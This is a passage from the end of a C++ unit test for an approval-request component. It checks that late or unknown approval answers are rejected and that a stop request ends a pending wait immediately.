  EXPECT_FALSE(desk.answer(late, ApprovalDecision::AllowOnce));
  EXPECT_FALSE(desk.answer("unknown", ApprovalDecision::AllowOnce));

  // A stop ends the wait at once.
  const auto stopped = desk.open();
  std::stop_source stop;
  stop.request_stop();
  EXPECT_EQ(desk.wait(stopped, std::chrono::seconds(30), stop.get_token()), std::nullopt);
  EXPECT_EQ(desk.waiting(), 0u);
}

}  // namespace

}  // namespace core_party_approvals_test

